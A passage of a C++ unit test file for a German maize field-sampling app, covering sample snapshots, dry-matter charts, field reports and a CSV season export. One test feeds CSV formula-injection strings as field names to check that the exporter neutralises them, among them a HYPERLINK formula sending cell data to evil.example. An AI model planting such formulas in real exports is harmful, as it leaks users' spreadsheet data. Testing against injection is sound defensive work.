// Samples taken from the session and the field's view over the records.
#include "fields/field_view.h"
#include "fields/sample_part.h"
#include "form/inventory.h"
#include "records/archive.h"
#include "session/snapshot.h"
#include "text/utf8.h"
#include "support/session_examples.h"

#include <gtest/gtest.h>

#include <algorithm>

namespace talvenor {
namespace {

// A fixed clock. Sessions receive it as a callable and the samples take the date it returns, so
// results do not depend on the day of the run.
const auto today = [] { return CivilDate{2026, 9, 1}; };
const RegionalSettings german = RegionalSettings::german();

// Types the 14 plants of the example and calculates, which leaves a yield of 597.3 dt/ha. Without
// the click there would be no result for the margin or the sample to use.
Session freshMassWorkedExample()
{
    Session s = testing::freshMassExampleTyped(today);
    s.click("BB2_Berechnen", today);
    return s;
}

TEST(Sample, ReopensIntoItsPanelWithTheSameExport)
{
    const Session s = freshMassWorkedExample();
    const Sample sample = sampleOfVisiblePanel(s, today(), german);
    EXPECT_EQ(sample.panel, Panel::Frischmasse);
    EXPECT_EQ(sample.figures.freshYield, 597.3);
    EXPECT_EQ(sample.figures.plants, 14);
    // The bound catches a snapshot that has grown to hold the whole session.
    EXPECT_LT(sample.snapshot.size(), 2000u) << "only the panel's part";

    // The receiving session already has an entry in another panel, to show that opening a sample
    // merges its panel in and does not replace the session.
    Session other(german);
    other.edit("E1_frisch", "650");
    ASSERT_TRUE(std::holds_alternative<std::vector<Effect>>(openSample(other, sample.snapshot)));
    EXPECT_EQ(other.visiblePanel(), Panel::Frischmasse);
    // Equal export bytes show that the entries and the registers behind the result lines both came
    // back.
    EXPECT_EQ(other.exportFile().bytes, s.exportFile().bytes);
    EXPECT_EQ(other.text("E1_frisch"), "650") << "another panel's entries stay";
}

TEST(Sample, DamagedPartIsRefusedAndChangesNothing)
{
    const std::string good = sampleOfVisiblePanel(freshMassWorkedExample(), today(), german).snapshot;
    std::string changed = good;
    // Skips the seven characters of "E2_1_1 " and turns 620 into 920. That is still a plausible
    // weight, so the refusal cannot rest on the form of the number.
    changed[changed.find("E2_1_1 620") + 7] = '9';
    std::string otherPanel = good;
    // 20 is the length of "Formular_Frischmasse". The entries remain those of the fresh mass panel
    // and no longer fit the panel named.
    otherPanel.replace(otherPanel.find("Formular_Frischmasse"), 20, "Formular_Kornertrag");
    // Nothing at all, a heading alone, a part cut in half, a changed value, a changed panel, and a
    // surplus line after a complete part.
    const std::string cases[] = {"",         "Talvenor-Sitzung 1\n", good.substr(0, good.size() / 2), changed,
                                 otherPanel, good + "E2_1_1 1\n"};
    for (const std::string& bytes : cases) {
        Session s(german);
        // Taken before opening, so that entries applied ahead of the refusal would show as a
        // difference.
        const auto before = s.snapshot();
        const auto result = openSample(s, bytes);
        ASSERT_TRUE(std::holds_alternative<std::string>(result)) << bytes.substr(0, 40);
        // The line number depends on the damage, so the check stops in front of it.
        EXPECT_TRUE(std::get<std::string>(result).starts_with("Die Probe kann nicht gelesen werden: Zeile "));
        EXPECT_EQ(s.snapshot(), before);
    }
}

// A paste longer than a sample takes back is cut where it comes in, for a
// field without a rule as for one with, so that what the field shows can be
// saved and read again.
TEST(Sample, APasteLongerThanASampleHoldsIsCutAndTheSampleReadsBack)
{
    std::string euros;
    while (euros.size() < 200 * 1024)
        euros += "€";  // three bytes: the limit falls inside one
    const struct {
        const char* menu;
        const char* field;
        std::string paste;
    } cases[] = {{"BitBtn2", "E3_frisch", euros},
                 {"BitBtn2", "E3_frisch", std::string(200 * 1024, 'x')},
                 {"BitBtn1", "E2_1_1", std::string(200 * 1024, '7')}};
    for (const auto& c : cases) {
        for (const bool withCaret : {false, true}) {
            SCOPED_TRACE(std::string(c.field) + (withCaret ? " with caret" : ""));
            Session s(german);
            s.click(c.menu, today);
            std::string shown;
            if (withCaret) {
                const std::size_t end = utf16UnitsOfUtf8(c.paste, c.paste.size());
                const CleanEntry clean = s.edit(c.field, c.paste, end);
                shown = clean.text;
                EXPECT_EQ(clean.caret, utf16UnitsOfUtf8(shown, shown.size())) << "after what was kept";
            } else {
                shown = s.edit(c.field, c.paste);
            }
            EXPECT_EQ(shown, s.text(c.field));
            EXPECT_LE(shown.size(), longestSnapshotText);
            EXPECT_GT(shown.size(), longestSnapshotText - 3);
            EXPECT_TRUE(validUtf8(shown));
            EXPECT_TRUE(c.paste.starts_with(shown));

            Sample sample = sampleOfVisiblePanel(s, today(), german);
            sample.id = "0a1b2c3d-0000-4000-8000-000000000001";
            sample.fieldId = "0a1b2c3d-0000-4000-8000-000000000002";
            EXPECT_EQ(sampleProblem(sample), std::nullopt);
            Session other(german);
            ASSERT_TRUE(std::holds_alternative<std::vector<Effect>>(openSample(other, sample.snapshot)));
            EXPECT_EQ(other.text(c.field), shown);
        }
    }
}

// A page's string can hold a lone surrogate, which comes to the core as
// bytes that are no UTF-8: the field keeps U+FFFD in their place.
TEST(Sample, BytesThatAreNoUtf8AreKeptAsReplacementCharacters)
{
    Session s(german);
    s.click("BitBtn2", today);
    EXPECT_EQ(s.edit("E3_frisch", "12\xED\xA0\x80g\xFF"), "12\xEF\xBF\xBD\xEF\xBF\xBD\xEF\xBF\xBDg\xEF\xBF\xBD");
    EXPECT_EQ(s.edit("E3_trocken", "ä\xC3", 2).text, "ä\xEF\xBF\xBD");
    Sample sample = sampleOfVisiblePanel(s, today(), german);
    Session other(german);
    ASSERT_TRUE(std::holds_alternative<std::vector<Effect>>(openSample(other, sample.snapshot)));
    EXPECT_EQ(other.text("E3_frisch"), s.text("E3_frisch"));
}

TEST(Sample, HarvestDatePanelGivesTheDryMatter)
{
    Session s(german);
    s.edit("E1_frisch", "1200");
    s.edit("E1_trocken", "525");
    s.click("BB1_Berechnen", today);
    const KeyFigures k = keyFigures(s.state(), Panel::Erntetermin, german);
    // The shell's 200 g comes off both masses: (525 - 200) / (1200 - 200) = 32.5 %.
    ASSERT_EQ(s.text("P1_Ergebnis3"), "32,5");
    EXPECT_EQ(k.dryMatter, 32.5);
    // Before a calculation the figure is absent and not 0, so an unused panel cannot pass for a
    // measurement.
    EXPECT_EQ(keyFigures(Session(german).state(), Panel::Erntetermin, german).dryMatter, std::nullopt);
}

// Two fields for the views. Nord has two dry matter samples, saved with the later date first so
// that the order of saving differs from that of the dates. The other field has a yield but no dry
// matter, and its name holds an umlaut and a semicolon for the CSV test.
Records twoFields()
{
    std::uint64_t next = 1;
    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
    const std::string nord = r.addField({.name = "Nord"});
    const std::string sued = r.addField({.name = "Süd; am Bach"});
    KeyFigures dm28{.dryMatter = 28.0};
    KeyFigures dm30{.dryMatter = 30.0};
    r.saveSample(
        {.fieldId = nord, .date = {2026, 9, 5}, .panel = Panel::Erntetermin, .snapshot = "x", .figures = dm30});
    r.saveSample(
        {.fieldId = nord, .date = {2026, 9, 1}, .panel = Panel::Erntetermin, .snapshot = "x", .figures = dm28});
    r.saveSample({.fieldId = sued,
                  .date = {2026, 9, 2},
                  .panel = Panel::Frischmasse,
                  .snapshot = "x",
                  .figures = {.freshYield = 597.3, .plants = 14}});
    return r;
}

TEST(FieldView, ListsSamplesAndForecast)
{
    const Records r = twoFields();
    const auto rows = fieldRows(r, german);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0].name, "Nord");
    // The field's row shows its latest sample by date, 5 September with 30 %, although the one of
    // 1 September was saved last.
    EXPECT_EQ(rows[0].lastDate, "05.09.2026");
    EXPECT_EQ(rows[0].dryMatter, "30,0 %");
    EXPECT_EQ(rows[1].figures, "597,3 dt/ha · 14 Pflanzen");
    EXPECT_EQ(rows[1].dryMatter, "");

    const auto samples = sampleRows(r, rows[0].fieldId, german);
    ASSERT_EQ(samples.size(), 2u);
    // The samples of a field run from the oldest to the newest.
    EXPECT_EQ(samples[0].date, "01.09.2026");
    EXPECT_EQ(samples[0].figures, "TM 28,0 %");

    // 28 % on 1.9. and 30 % on 5.9.: half a point a day, 32 % on 9.9.
    EXPECT_NE(forecastLine(r, rows[0].fieldId, 32, german).find("09.09.2026"), std::string::npos);
    // A yield alone gives no ripening curve, so the line says what is missing instead of naming a
    // date.
    EXPECT_EQ(forecastLine(r, rows[1].fieldId, 32, german),
              "Noch keine Probe mit Trockenmasse (Erntetermin): keine Vorhersage.");

    const ChartDrawing chart = drawChart(r, rows[0].fieldId, 32, 400, 240, german);
    EXPECT_EQ(chart.dots.size(), 2u);
    ASSERT_TRUE(chart.forecast);
    // The forecast must end to the right of the newest sample, since 32 % is reached after it.
    EXPECT_GT(chart.forecast->x2, chart.dots.back().x);
    // Drawing coordinates grow downwards: band.y is the upper edge at 35 %, and adding the height
    // gives the lower edge at 30 %.
    EXPECT_LT(chart.band.y, chart.forecast->y2) << "32 % lies inside the 30–35 % band";
    EXPECT_GT(chart.band.y + chart.band.height, chart.forecast->y2);
    const std::string svg = chartSvg(chart);
    EXPECT_TRUE(svg.starts_with("<svg "));
    EXPECT_NE(svg.find("class=\"forecast\""), std::string::npos);
}

// What a shell says of a saved sample before its write has landed, once it
// has, and when it failed: only the second says "gespeichert."
TEST(FieldView, SaysSavedOnlyOnceTheWriteHasLanded)
{
    const CivilDate day{2026, 9, 1};
    EXPECT_EQ(sampleSavingMessage("Nord", day, german), "Probe vom 01.09.2026 im Feld „Nord“ wird gespeichert …");
    EXPECT_EQ(sampleSavedMessage("Nord", day, german), "Probe vom 01.09.2026 im Feld „Nord“ gespeichert.");
    EXPECT_EQ(sampleNotSavedMessage("Nord", day, german),
              "Probe vom 01.09.2026 im Feld „Nord“ ist nicht auf dem Gerät gespeichert.");
}

TEST(FieldView, SeasonFileIsWindows1252WithQuotedNames)
{
    const Records r = twoFields();
    std::vector<std::string> all;
    for (const FieldRow& row : fieldRows(r, german))
        all.push_back(row.fieldId);
    const std::string csv = seasonCsv(r, all, german);
    // The heading has nine columns, and absent figures leave empty cells so that each row keeps
    // eight separators. The name with a semicolon is quoted for the same reason. The literal is
    // split after \xFC because the following "d" is a hexadecimal digit and would be read as part
    // of the escape.
    EXPECT_EQ(csv, "Feld;Datum;Formular;TM %;Frischmasse dt/ha;Trockenmasse dt/ha;Korn dt/ha;CCM dt/ha;Pflanzen\r\n"
                   "Nord;01.09.2026;Erntetermin;28,0;;;;;\r\n"
                   "Nord;05.09.2026;Erntetermin;30,0;;;;;\r\n"
                   "\"S\xFC"
                   "d; am Bach\";02.09.2026;Frischmasse;;597,3;;;;14\r\n");
    const auto only = seasonCsv(r, {fieldRows(r, german)[0].fieldId}, german);
    // Counts line ends: the heading and Nord's two samples.
    EXPECT_EQ(std::count(only.begin(), only.end(), '\n'), 3);
    const auto none = seasonCsv(r, {}, german);
    EXPECT_EQ(std::count(none.begin(), none.end(), '\n'), 1) << "the heading alone";
}

// A field with a DM share on each of these days of September 2026.
Records dryMatterOn(const std::vector<std::pair<unsigned, double>>& samples, std::string& fieldId)
{
    std::uint64_t next = 1;
    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
    fieldId = r.addField({.name = "Nord"});
    for (const auto& [day, dm] : samples)
        r.saveSample({.fieldId = fieldId,
                      .date = {2026, 9, day},
                      .panel = Panel::Erntetermin,
                      .snapshot = "x",
                      .figures = {.dryMatter = dm}});
    return r;
}

// Below the frame, clear of the lowest percent's label beside it.
bool isDateLabel(const ChartDrawing& chart, const ChartDrawing::Label& label)
{
    return label.y > chart.plot.y + chart.plot.height + 8;
}

std::vector<ChartDrawing::Label> dateLabels(const ChartDrawing& chart)
{
    std::vector<ChartDrawing::Label> out;
    for (const auto& l : chart.labels)
        if (isDateLabel(chart, l))
            out.push_back(l);
    return out;
}

// Each date has the room of its label on the side it grows to, none runs
// into the next, and the last one ends at its point inside the width.
void expectApart(const std::vector<ChartDrawing::Label>& labels, double width, double room)
{
    ASSERT_FALSE(labels.empty());
    for (std::size_t i = 0; i + 1 < labels.size(); ++i) {
        EXPECT_FALSE(labels[i].alignRight) << labels[i].text;
        EXPECT_GE(labels[i].x, 0) << labels[i].text;
        EXPECT_LE(labels[i].x + room, labels[i + 1].x - (labels[i + 1].alignRight ? room : 0))
            << labels[i].text << " runs into the next date, width " << width;
    }
    EXPECT_TRUE(labels.back().alignRight) << "the last date ends at its point";
    EXPECT_LE(labels.back().x, width - 2) << width;
    EXPECT_GE(labels.back().x - room, 0) << width;
}

std::vector<std::string> textsOf(const std::vector<ChartDrawing::Label>& labels)
{
    std::vector<std::string> texts;
    for (const auto& l : labels)
        texts.push_back(l.text);
    return texts;
}

TEST(Chart, DatesStayInsideTheChart)
{
    const struct {
        std::vector<std::pair<unsigned, double>> samples;
        double target, width;
        std::vector<std::string> dates;
    } cases[] = {
        // One sample: two weeks wide, the last day on the right edge.
        {{{1, 28.0}}, 28, 400, {"01.09.", "08.09.", "15.09."}},
        {{{1, 28.0}}, 28, 320, {"01.09.", "08.09.", "15.09."}},
        {{{1, 28.0}, {15, 31.0}}, 30, 680, {"01.09.", "08.09.", "15.09."}},
        // Five weeks, the last day again on the edge.
        {{{1, 26.0}, {15, 27.0}, {29, 28.0}}, 27, 320, {"01.09.", "08.09.", "15.09.", "22.09.", "29.09."}},
        // Narrower, fewer dates fit.
        {{{1, 26.0}, {15, 27.0}, {29, 28.0}}, 27, 240, {"01.09.", "15.09.", "29.09."}},
        {{{1, 26.0}, {15, 27.0}, {29, 28.0}}, 27, 200, {"01.09.", "29.09."}},
        {{{1, 28.0}}, 28, 200, {"01.09.", "15.09."}},
        // The forecast's day lies beyond the last date.
        {{{1, 26.0}, {8, 28.0}}, 32, 400, {"01.09.", "08.09.", "15.09.", "22.09."}},
    };
    for (const auto& c : cases) {
        std::string id;
        const Records r = dryMatterOn(c.samples, id);
        const auto labels = dateLabels(drawChart(r, id, c.target, c.width, 240, german));
        EXPECT_EQ(textsOf(labels), c.dates) << c.width;
        expectApart(labels, c.width, chartDayLabelWidth);
    }
}

TEST(Chart, DatesOverTheTurnOfAYearNameTheYear)
{
    const struct {
        CivilDate from, to;
        double width;
        std::vector<std::string> dates;
    } cases[] = {
        // A field sampled in two seasons.
        {{2025, 9, 1}, {2026, 9, 10}, 680, {"01.09.2025", "17.11.2025", "02.02.2026", "20.04.2026", "06.07.2026"}},
        {{2025, 9, 1}, {2026, 9, 10}, 320, {"01.09.2025", "10.09.2026"}},
        {{2025, 12, 28}, {2026, 1, 5}, 400, {"28.12.2025", "04.01.2026", "11.01.2026"}},
    };
    for (const auto& c : cases) {
        std::uint64_t next = 1;
        Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
        const std::string id = r.addField({.name = "Nord"});
        for (const auto& [day, dm] : {std::pair{c.from, 28.0}, std::pair{c.to, 29.0}})
            r.saveSample({.fieldId = id,
                          .date = day,
                          .panel = Panel::Erntetermin,
                          .snapshot = "x",
                          .figures = {.dryMatter = dm}});
        const auto labels = dateLabels(drawChart(r, id, 28.5, c.width, 240, german));
        EXPECT_EQ(textsOf(labels), c.dates) << c.width;
        expectApart(labels, c.width, chartDateLabelWidth);
    }
}

TEST(Chart, WithoutSamplesNamesNoDays)
{
    // No sample at all, and samples without a DM share: no days to name.
    const Records r = twoFields();
    const std::string sued = fieldRows(r, german)[1].fieldId;
    std::string empty;
    const Records none = dryMatterOn({}, empty);
    for (const auto& [records, id] : {std::pair{&r, sued}, std::pair{&none, empty}}) {
        const ChartDrawing chart = drawChart(*records, id, 32, 400, 240, german);
        std::vector<std::string> below, inside;
        for (const auto& l : chart.labels)
            (isDateLabel(chart, l) ? below : inside).push_back(l.text);
        EXPECT_TRUE(below.empty()) << below.front();
        EXPECT_NE(std::find(inside.begin(), inside.end(), "Noch keine Probe mit Trockenmasse"), inside.end());
        EXPECT_TRUE(chart.dots.empty());
        EXPECT_FALSE(chart.forecast);
        EXPECT_EQ(chart.description, "Trockenmasse in % nach Datum, 0 Proben; Zielbereich 30–35 %.");
    }
}

// The DM axis's labels, lowest first.
std::vector<std::string> percentLabels(const ChartDrawing& chart)
{
    std::vector<std::string> percents;
    for (const auto& l : chart.labels)
        if (l.alignRight && l.x < chart.plot.x)
            percents.push_back(l.text);
    return percents;
}

TEST(Chart, AxisLabelsAreWholePercentsAndDaysWithoutTheYear)
{
    const struct {
        std::vector<std::pair<unsigned, double>> samples;
        std::vector<std::string> percents;
    } cases[] = {
        {{{1, 28.0}}, {"25 %", "30 %", "35 %", "40 %"}},
        {{{1, 3.0}, {8, 12.0}}, {"0 %", "5 %", "10 %", "15 %", "20 %", "25 %", "30 %", "35 %", "40 %"}},
        {{{1, 38.0}, {8, 97.0}},
         {"25 %", "30 %", "35 %", "40 %", "45 %", "50 %", "55 %", "60 %", "65 %", "70 %", "75 %", "80 %", "85 %",
          "90 %", "95 %", "100 %"}},
    };
    for (const auto& c : cases) {
        std::string id;
        const Records r = dryMatterOn(c.samples, id);
        const ChartDrawing chart = drawChart(r, id, 32, 400, 240, german);
        const std::vector<std::string> percents = percentLabels(chart);
        EXPECT_EQ(percents, c.percents);
    }

    // The day and month in the order and with the marks of the user's date.
    const struct {
        std::string format, first;
    } formats[] = {
        {"dd.MM.yyyy", "01.09."},
        {"M/d/yyyy", "9/1"},
        {"yyyy-MM-dd", "09-01"},
        {"d. M. yyyy", "1. 9."},
        {"dd/MM/yy", "01/09"},
        {"yyyy.MM.dd.", "09.01."},
        // A mark after the day stays; only the year's own goes with it.
        {"yyyy年M月d日", "9月1日"},
        // Without a day or a month in the format, the German day and month.
        {"yyyy", "01.09."},
        {"", "01.09."},
        {"MM/yyyy", "01.09."},
        {"d.yyyy", "01.09."},
    };
    std::string id;
    const Records r = dryMatterOn({{1, 28.0}}, id);
    for (const auto& f : formats) {
        const auto labels = dateLabels(drawChart(r, id, 32, 400, 240, {',', f.format}));
        ASSERT_FALSE(labels.empty());
        EXPECT_EQ(labels.front().text, f.first) << f.format;
    }
    EXPECT_EQ(drawChart(r, id, 32, 400, 240, german).description,
              "Trockenmasse in % nach Datum, 1 Probe; Zielbereich 30–35 %.");
}

TEST(Chart, DryMatterAxisStaysBetweenNoneAndAll)
{
    // Records from elsewhere may hold any share: one beyond 0–100 % is no
    // point of the chart (nor of the forecast), so the axis keeps to the
    // shares that are, and stays bounded.
    const double beyond[] = {1e5, 1e300, -1e300, 150.0, -20.0, 100.5};
    for (const double dm : beyond) {
        std::string id;
        const Records r = dryMatterOn({{1, 28.0}, {8, dm}}, id);
        const ChartDrawing chart = drawChart(r, id, 32, 400, 240, german);
        const std::vector<std::string> percents = percentLabels(chart);
        ASSERT_FALSE(percents.empty()) << dm;
        EXPECT_EQ(percents.front(), "25 %") << dm;
        EXPECT_EQ(percents.back(), "40 %") << dm;
        ASSERT_EQ(chart.dots.size(), 1u) << dm;
    }
    // The edges themselves are shares, and the axis reaches them.
    for (const auto& [dm, lowest, highest] : {std::tuple{0.0, "0 %", "40 %"}, std::tuple{100.0, "25 %", "100 %"}}) {
        std::string id;
        const Records r = dryMatterOn({{1, 28.0}, {8, dm}}, id);
        const ChartDrawing chart = drawChart(r, id, 32, 400, 240, german);
        const std::vector<std::string> percents = percentLabels(chart);
        ASSERT_LE(percents.size(), 21u) << dm;
        EXPECT_EQ(percents.front(), lowest) << dm;
        EXPECT_EQ(percents.back(), highest) << dm;
        ASSERT_EQ(chart.dots.size(), 2u) << dm;
        for (const auto& d : chart.dots) {
            EXPECT_GE(d.y, chart.plot.y) << dm;
            EXPECT_LE(d.y, chart.plot.y + chart.plot.height) << dm;
        }
    }
}

// The row a field of this name and one sample give in the season's file.
std::string seasonRowOf(const std::string& name, const KeyFigures& figures)
{
    std::uint64_t next = 1;
    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
    // Inserted as a store or an archive hands it over, not typed: the
    // guard must hold for names that only an older version or another
    // program could have written (a tab, a line break).
    const std::string id = "0f8e4c2a-5b1d-4e6f-9a3c-7d2b1e0f4a5c";
    r.insertField({.id = id, .name = name});
    r.saveSample(
        {.fieldId = id, .date = {2026, 9, 3}, .panel = Panel::Frischmasse, .snapshot = "x", .figures = figures});
    const std::string csv = seasonCsv(r, {id}, german);
    return csv.substr(csv.find("\r\n") + 2);
}

TEST(FieldView, SeasonFileKeepsNamesFromRunningAsFormulas)
{
    const KeyFigures yield{.freshYield = 597.3, .plants = 14};
    const std::string rest = ";03.09.2026;Frischmasse;;597,3;;;;14\r\n";
    const struct {
        std::string name, cell;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"klick\"\")\""},
        {"+1", "'+1"},
        {"-1", "'-1"},
        {"@SUM(1)", "'@SUM(1)"},
        {"\tTab", "'\tTab"},
        {"\rNord", "\"'\rNord\""},
        // Calc's import can trim leading spaces, which would bare the sign.
        {" =1+1", "' =1+1"},
        {"  +1", "'  +1"},
        {"\n\t@SUM(1)", "\"'\n\t@SUM(1)\""},
        // The first character after those counts, and only these.
        {" Nord", " Nord"},
        {"Nord-Ost", "Nord-Ost"},
        {"Feld =1+1", "Feld =1+1"},
        {"'=1+1", "'=1+1"},
        {"\nNord", "\"\nNord\""},
    };
    for (const auto& c : cases)
        EXPECT_EQ(seasonRowOf(c.name, yield), c.cell + rest) << c.name;

    // The program's own numbers are numbers, a negative one too.
    EXPECT_EQ(seasonRowOf("Nord", {.freshYield = -12.0, .dryMatter = 28.0}),
              "Nord;03.09.2026;Frischmasse;28,0;-12,0;;;;\r\n");
}

}  // namespace
}  // namespace talvenor

namespace talvenor {
namespace {

// Records that no reader takes any more but that an older version may have
// kept: every view of them gives its texts and shapes, none throws, and the
// chart's scale stays within 0–100 %.
TEST(FieldView, ShowsEvenImpossibleValuesWithoutFailing)
{
    std::uint64_t next = 1;
    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
    // Past what addField takes, as only an older store held it.
    const std::string nord = "00000000-0000-4000-8000-00000000000a";
    ASSERT_TRUE(r.insertField({.id = nord, .name = "Nord", .areaHectares = 1e300}));
    r.saveSample({.fieldId = nord, .date = {2026, 9, 1}, .panel = Panel::Erntetermin, .figures = {.dryMatter = 1e300}});
    r.saveSample({.fieldId = nord,
                  .date = {2026, 9, 2},
                  .panel = Panel::Frischmasse,
                  .figures = {.freshYield = -597.3, .plants = 14}});
    r.saveSample({.fieldId = nord, .date = {2026, 9, 3}, .panel = Panel::Erntetermin, .figures = {.dryMatter = 30}});
    const auto rows = fieldRows(r, german);
    ASSERT_EQ(rows.size(), 1u);
    EXPECT_EQ(rows[0].figures, "TM 30,0 %");
    const auto samples = sampleRows(r, nord, german);
    ASSERT_EQ(samples.size(), 3u);
    EXPECT_TRUE(samples[0].figures.starts_with("TM 1000000000000000052504760255204420248704468581108159"));
    EXPECT_EQ(samples[1].figures, "-597,3 dt/ha · 14 Pflanzen");
    const ChartDrawing chart = drawChart(r, nord, 32, 400, 240, german);
    EXPECT_EQ(chart.dots.size(), 1u);
    EXPECT_LE(chart.grid.size(), 21u);
    const FieldReport report = fieldReport(r, nord, 32, {2026, 9, 4}, "", FieldOutlook{}, german);
    ASSERT_GE(report.about.size(), 1u);
    EXPECT_TRUE(report.about[0].starts_with("Fläche: 1000000000000000052504760"));
    EXPECT_NE(seasonCsv(r, {nord}, german).find("-597,3"), std::string::npos);
}

// The report's lines about the field: each detail that is given, in the
// order of the field's dialog, and the date and advisor last.
TEST(FieldView, ReportShowsTheDetailsThatAreGiven)
{
    const struct {
        Field field;
        std::vector<std::string> about;
    } cases[] = {
        {{.name = "Nord"}, {"Stand: 04.09.2026 · Berater: A. Berater"}},
        {{.name = "Nord",
          .variety = "LG 31.207",
          .sown = CivilDate{2026, 4, 28},
          .areaHectares = 12.5,
          .latitude = 52.1234,
          .longitude = 9.8765,
          .notes = "Südrand nass\r\n\nZeile 2",
          .maturity = 240},
         {"Sorte: LG 31.207", "Reifezahl: 240", "Aussaat: 28.04.2026", "Fläche: 12,5 ha", "Lage: 52,1234° N, 9,8765° O",
          "Notizen: Südrand nass", "Zeile 2", "Stand: 04.09.2026 · Berater: A. Berater"}},
        {{.name = "Nord", .latitude = -33.5}, {"Lage: 33,5° S", "Stand: 04.09.2026 · Berater: A. Berater"}},
        {{.name = "Nord", .longitude = -0.125}, {"Lage: 0,125° W", "Stand: 04.09.2026 · Berater: A. Berater"}},
        {{.name = "Nord", .notes = " \n"}, {"Stand: 04.09.2026 · Berater: A. Berater"}},
    };
    for (const auto& c : cases) {
        std::uint64_t next = 1;
        Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
        const std::string id = r.addField(c.field);
        EXPECT_EQ(fieldReport(r, id, 32, {2026, 9, 4}, "A. Berater", FieldOutlook{}, german).about, c.about);
    }
}

// The report's yields: the latest sample of each kind gives its figure, the
// margin its panel showed from the entries it holds, and the field's area
// the tonnes of fresh mass; the legend names only what the chart draws.
TEST(FieldView, ReportGivesTheLatestYieldsWithTheirMarginAndTheTonnes)
{
    Sample worked = sampleOfVisiblePanel(freshMassWorkedExample(), {2026, 8, 27}, german);
    const std::string workedMargin = "± 30,3 dt/ha (95 %) · für ±5 %: 15 Pflanzen";
    const auto sample = [](CivilDate day, Panel panel, KeyFigures figures) {
        return Sample{.date = day, .panel = panel, .figures = figures};
    };
    const Sample olderFresh = sample({2026, 8, 20}, Panel::Frischmasse, {.freshYield = 480, .plants = 14});
    const Sample grain = sample({2026, 8, 25}, Panel::Kornertrag, {.grainYield = 120.5, .ccmYield = 140.2});
    const Sample dry = sample({2026, 8, 26}, Panel::Trockenmasse, {.dryYield = 190.2, .plants = 12});
    const Sample early = sample({2026, 8, 20}, Panel::Erntetermin, {.dryMatter = 27});
    const Sample late = sample({2026, 8, 27}, Panel::Erntetermin, {.dryMatter = 29});
    const Sample reached = sample({2026, 8, 27}, Panel::Erntetermin, {.dryMatter = 34});
    const FieldOutlook outlook{.methodText = "Verfahren: Gerade durch die Proben",
                               .forecast = "32 % TM am 04.09.2026",
                               .window = "Erntefenster 32–35 % TS: 04.09.–09.09.2026",
                               .notes = {"Wetterdaten: Deutscher Wetterdienst, CC BY 4.0"}};
    using L = LegendMark;
    const struct {
        const char* name;
        std::optional<double> area;
        std::vector<Sample> samples;
        std::vector<ReportYield> yields;
        std::string total;
        std::vector<LegendMark> legend;
    } cases[] = {
        {"no samples", 4.2, {}, {}, "", {L::Band}},
        {"the latest of each kind, the fresh one's margin from its entries",
         4.2,
         {olderFresh, grain, dry, worked, early, late},
         {{"Frischmasse: 597,3 dt/ha (Probe vom 27.08.2026)", workedMargin},
          {"Trockenmasse: 190,2 dt/ha (Probe vom 26.08.2026)", ""},  // no entries held: no margin
          {"Kornertrag: 120,5 dt/ha (Probe vom 25.08.2026)", ""},
          {"CCM: 140,2 dt/ha (Probe vom 25.08.2026)", ""}},
         "Frischmasse des Feldes: 250,9 t auf 4,2 ha",
         {L::Band, L::Forecast, L::Samples}},
        {"an older fresh mass and no area: no total",
         std::nullopt,
         {worked, olderFresh},
         {{"Frischmasse: 597,3 dt/ha (Probe vom 27.08.2026)", workedMargin}},
         "",
         {L::Band}},
        {"the target reached: no dashed line", 10, {early, reached}, {}, "", {L::Band, L::Samples}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        std::uint64_t next = 1;
        Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
        const std::string id = r.addField({.name = "Nord", .areaHectares = c.area});
        for (Sample s : c.samples) {
            s.fieldId = id;
            r.saveSample(s);
        }
        const FieldReport report = fieldReport(r, id, 32, {2026, 9, 1}, "", outlook, german);
        EXPECT_EQ(report.yields, c.yields);
        EXPECT_EQ(report.total, c.total);
        std::vector<LegendMark> marks;
        for (const LegendLine& line : report.legend) {
            marks.push_back(line.mark);
            EXPECT_FALSE(line.text.empty());
        }
        EXPECT_EQ(marks, c.legend);
        EXPECT_EQ(report.forecast, outlook.forecast);
        EXPECT_EQ(report.method, outlook.methodText);
        EXPECT_EQ(report.window, outlook.window);
        EXPECT_EQ(report.notes, outlook.notes);
    }
    std::uint64_t next = 1;
    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
    const std::string id = r.addField({.name = "Nord"});
    EXPECT_EQ(fieldReport(r, id, 32.5, {2026, 9, 1}, "", FieldOutlook{}, german).target,
              "Ziel: 32,5 % Trockenmasse (TM). Gehäckselt werden sollte bei 30–35 % TM.");
}

TEST(FieldView, SaysHowManyStoredRecordsCannotBeRead)
{
    const UnreadableRecord field{false, "{}", ""}, sample{true, "{}", ""};
    EXPECT_EQ(unreadableNote({}), "");
    EXPECT_EQ(unreadableNote({sample}),
              "1 Probe kann nicht gelesen werden; sie bleibt gespeichert und geht ins Archiv.");
    EXPECT_EQ(unreadableNote({field}), "1 Feld kann nicht gelesen werden; es bleibt gespeichert und geht ins Archiv.");
    EXPECT_EQ(unreadableNote({sample, field, sample}),
              "1 Feld und 2 Proben können nicht gelesen werden; sie bleiben gespeichert und gehen ins Archiv.");
}

// A share above 100 % (dried heavier than fresh) is shown on the panel but
// is no figure of the sample, so that its archive can be read again.
TEST(Sample, NoDryMatterAboveAHundredPercent)
{
    SessionState state = SessionState::initial();
    state.texts["P1_Ergebnis3"] = "250";
    EXPECT_EQ(keyFigures(state, Panel::Erntetermin, german).dryMatter, std::nullopt);
    // Earlier versions saved it, and what they saved must still read.
    EXPECT_EQ(possibleKeyFigures(state, Panel::Erntetermin),
              (std::vector<KeyFigures>{KeyFigures{}, KeyFigures{.dryMatter = 250}}));
    state.texts["P1_Ergebnis3"] = "100";
    EXPECT_EQ(keyFigures(state, Panel::Erntetermin, german).dryMatter, 100.0);
    // The part's own separator, whichever it was.
    state.texts["P1_Ergebnis3"] = "31.5";
    const auto possible = possibleKeyFigures(state, Panel::Erntetermin);
